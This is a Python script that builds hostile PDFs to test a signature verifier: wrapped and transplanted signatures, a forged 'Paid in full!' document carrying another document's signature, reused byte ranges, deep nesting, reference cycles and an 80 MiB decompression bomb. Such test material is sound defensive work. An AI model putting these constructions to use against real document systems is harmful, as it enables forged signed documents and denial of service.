#!/usr/bin/env python3
"""Makes PDFs an attacker would send, built around a document signed by
make_signed_pdf.py.

  make_hostile_pdf.py KIND OUT --pki DIR

KIND is one of:
  wrapped      a new document keeps the signed one verbatim in an unused
               stream; its signature field's value names the signed bytes
               inside that stream
  transplant   a new document whose own signature (a correct byte range)
               holds the CMS signature of the signed one
  page-range   the signed document inside a new one, and a /ByteRange naming
               it in a page dictionary, no signature field
  comment      the same range written in a comment of a document whose
               cross-reference offset is wrong
  orphans      the signed document with 200 copies of its signature
               dictionary appended as unreferenced objects
  reused-range a second signature field whose value copies the first
               signature's range and CMS (its /Contents is not the gap)
  deep-nesting an unused object of 20,000 nested dictionaries
  nesting-150  an unused object of 150 nested arrays
  page-cycle   a page tree node that is its own kid
  prev-cycle   a cross-reference section whose /Prev is itself
  many-fields  100,000 text fields added to the signed document's form
  stream-bomb  an object stream of a few hundred kilobytes that expands to
               80 MiB
"""
import argparse
import os
import sys

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import make_signed_pdf as m  # noqa: E402


def signed(pki):
    pdf, size, xref = m.base_pdf()
    fields = []
    pdf, size, xref, _, rng, cms = m.add_signature(pdf, size, xref, pki, "user256", fields=fields)
    return pdf, size, xref, fields, rng, cms


def write_objects(out, objects, root=1, prev=None, first=1, extra_trailer=b""):
    """Appends objects numbered from `first` and a cross-reference table for
    them; returns the table's offset."""
    offsets = []
    for i, body in enumerate(objects, start=first):
        offsets.append(len(out))
        out += b"%d 0 obj\n" % i + body + b"\nendobj\n"
    xref = len(out)
    if first == 1:
        out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objects) + 1)
    else:
        out += b"xref\n%d %d\n" % (first, len(objects))
    for off in offsets:
        out += b"%010d 00000 n \n" % off
    size = first + len(objects)
    trailer = b"<< /Size %d /Root %d 0 R" % (size, root)
    if prev is not None:
        trailer += b" /Prev %d" % prev
    out += b"trailer\n" + trailer + extra_trailer + b" >>\nstartxref\n%d\n%%%%EOF\n" % xref
    return xref


def page(text=b"Other document"):
    content = b"BT /F1 12 Tf 20 100 Td (" + text + b") Tj ET"
    return b"<< /Length %d >>\nstream\n" % len(content) + content + b"\nendstream"


def wrapped(pki, in_page=False, comment=False):
    s, _, _, _, (a, b, c, d), _ = signed(pki)
    head = bytearray(b"%PDF-1.7\n%\xe2\xe3\xcf\xd3\n")
    objects = [None, b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>", None, page(),
               b"<< /Length %d >>\nstream\n" % len(s) + bytes(s) + b"\nendstream"]
    # Where the embedded document starts does not depend on the objects'
    # contents before it when those have a fixed length: write once to find
    # it with placeholders of the final length.
    width = b"%010d"

    def build(x):
        rng = b"[" + b" ".join(width % v for v in (a + x, b, c + x, d)) + b"]"
        pg = b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Contents 4 0 R"
        if in_page:
            pg += b" /ByteRange " + rng
        pg += b" >>"
        cat = b"<< /Type /Catalog /Pages 2 0 R"
        objs = list(objects)
        if not in_page and not comment:
            cat += b" /AcroForm << /Fields [7 0 R] /SigFlags 3 >>"
            sig_hex = bytes(s[a + b:c])  # "<hex>" as the signed document has it
            objs += [b"<< /Type /Sig /Filter /Adobe.PPKLite /SubFilter /adbe.pkcs7.detached /ByteRange " + rng +
                     b" /Contents " + sig_hex + b" >>",
                     b"<< /FT /Sig /T (Signature1) /V 6 0 R /Type /Annot /Subtype /Widget /Rect [0 0 0 0]"
                     b" /F 132 /P 3 0 R >>"]
        cat += b" >>"
        objs[0], objs[2] = cat, pg
        out = bytearray(head)
        xref = write_objects(out, objs)
        if comment:
            out[out.rindex(b"startxref\n") + 10:] = b"%d\n%% /ByteRange %s\n%%%%EOF\n" % (xref + 7, rng)
        return out

    first = build(0)
    x = bytes(first).index(bytes(s[:64]), len(head))
    return build(x)


def transplant(pki):
    _, _, _, _, _, cms = signed(pki)
    pdf, size, xref = m.base_pdf()
    pdf[pdf.index(b"Test document"):pdf.index(b"Test document") + 13] = b"Paid in full!"
    pdf, _, _, _, _, _ = m.add_signature(pdf, size, xref, pki, "user256", fields=[], contents=cms)
    return pdf


def orphans(pki):
    s, size, xref, _, (a, b, c, d), _ = signed(pki)
    # The signature dictionary as the signed document has it.
    start = bytes(s).rindex(b"<< /Type /Sig")
    end = bytes(s).index(b">>\nendobj", start) + 2
    copies = [bytes(s[start:end])] * 200
    write_objects(s, copies, prev=xref, first=size)
    return s


def reused_range(pki):
    pdf, size, xref, fields, rng, cms = signed(pki)
    pdf, _, _, _, _, _ = m.add_signature(pdf, size, xref, pki, "user256", fields=fields, contents=cms,
                                         range_of=rng)
    return pdf


def appended(pki, objects, rewrite=None, extra_trailer=b""):
    """The signed document with `objects` appended from its next object
    number on, and `rewrite` {number: body} written again."""
    s, size, xref, fields, _, _ = signed(pki)
    numbered = {size + i: body for i, body in enumerate(objects)}
    numbered.update(rewrite or {})
    offsets = {}
    for n in sorted(numbered):
        offsets[n] = len(s)
        s += b"%d 0 obj\n" % n + numbered[n] + b"\nendobj\n"
    at = len(s)
    s += b"xref\n"
    for n in sorted(numbered):
        s += b"%d 1\n%010d 00000 n \n" % (n, offsets[n])
    top = max(size + len(objects), max(numbered) + 1)
    s += (b"trailer\n<< /Size %d /Root 1 0 R /Prev %d" % (top, xref) + extra_trailer +
          b" >>\nstartxref\n%d\n%%%%EOF\n" % at)
    return s, fields, size


def stream_bomb():
    import struct
    import zlib
    packer = zlib.compressobj(9)
    comp = packer.compress(b"4 0 ")
    for _ in range(80):
        comp += packer.compress(b" " * (1 << 20))
    comp += packer.flush()
    out = bytearray(b"%PDF-1.5\n")
    offsets = []
    for i, body in enumerate([b"<< /Type /Catalog /Pages 2 0 R >>", b"<< /Type /Pages /Kids [] /Count 0 >>"], 1):
        offsets.append(len(out))
        out += b"%d 0 obj\n" % i + body + b"\nendobj\n"
    offsets.append(len(out))
    out += (b"3 0 obj\n<< /Type /ObjStm /N 1 /First 4 /Filter /FlateDecode /Length %d >>\nstream\n" % len(comp) +
            comp + b"\nendstream\nendobj\n")
    at = len(out)
    rows = [(0, 0, 65535), (1, offsets[0], 0), (1, offsets[1], 0), (1, offsets[2], 0), (2, 3, 0), (1, at, 0)]
    body = b"".join(struct.pack(">BIH", *r) for r in rows)
    out += (b"5 0 obj\n<< /Type /XRef /Size 6 /W [1 4 2] /Root 1 0 R /Length %d >>\nstream\n" % len(body) + body +
            b"\nendstream\nendobj\nstartxref\n%d\n%%%%EOF\n" % at)
    return out


def deep(levels, open_, close):
    return open_ * levels + close * levels


def main():
    p = argparse.ArgumentParser()
    p.add_argument("kind")
    p.add_argument("out")
    p.add_argument("--pki", required=True)
    a = p.parse_args()
    k = a.kind
    if k == "wrapped":
        pdf = wrapped(a.pki)
    elif k == "page-range":
        pdf = wrapped(a.pki, in_page=True)
    elif k == "comment":
        pdf = wrapped(a.pki, comment=True)
    elif k == "transplant":
        pdf = transplant(a.pki)
    elif k == "orphans":
        pdf = orphans(a.pki)
    elif k == "reused-range":
        pdf = reused_range(a.pki)
    elif k == "deep-nesting":
        pdf, _, _ = appended(a.pki, [deep(20000, b"<< /A ", b">> ")])
    elif k == "nesting-150":
        pdf, _, _ = appended(a.pki, [deep(150, b"[", b"]")])
    elif k == "page-cycle":
        pdf, _, _ = appended(a.pki, [], {2: b"<< /Type /Pages /Kids [3 0 R 2 0 R] /Count 2 >>"})
    elif k == "prev-cycle":
        pdf, _, _ = appended(a.pki, [b"<< /Unused true >>"])
        at = bytes(pdf).rindex(b"startxref\n") + 10
        mine = int(bytes(pdf[at:]).split(b"\n")[0])
        prev = bytes(pdf).rindex(b"/Prev ")
        end = bytes(pdf).index(b" >>", prev)
        pdf[prev:end] = b"/Prev %d" % mine
    elif k == "many-fields":
        s, size, xref, fields, _, _ = signed(a.pki)
        count = 100000
        first = size
        numbered = [b"<< /FT /Tx /T (f%d) /V (x) >>" % i for i in range(count)]
        cat = m.catalog(fields + list(range(first, first + count)))
        offsets = []
        for i, body in enumerate(numbered):
            offsets.append(len(s))
            s += b"%d 0 obj\n" % (first + i) + body + b"\nendobj\n"
        cat_at = len(s)
        s += b"1 0 obj\n" + cat + b"\nendobj\n"
        at = len(s)
        s += b"xref\n1 1\n%010d 00000 n \n%d %d\n" % (cat_at, first, count)
        s += b"".join(b"%010d 00000 n \n" % off for off in offsets)
        s += b"trailer\n<< /Size %d /Root 1 0 R /Prev %d >>\nstartxref\n%d\n%%%%EOF\n" % (first + count, xref, at)
        pdf = s
    elif k == "stream-bomb":
        pdf = stream_bomb()
    else:
        sys.exit("unknown kind " + k)
    with open(a.out, "wb") as f:
        f.write(pdf)


if __name__ == "__main__":
    main()
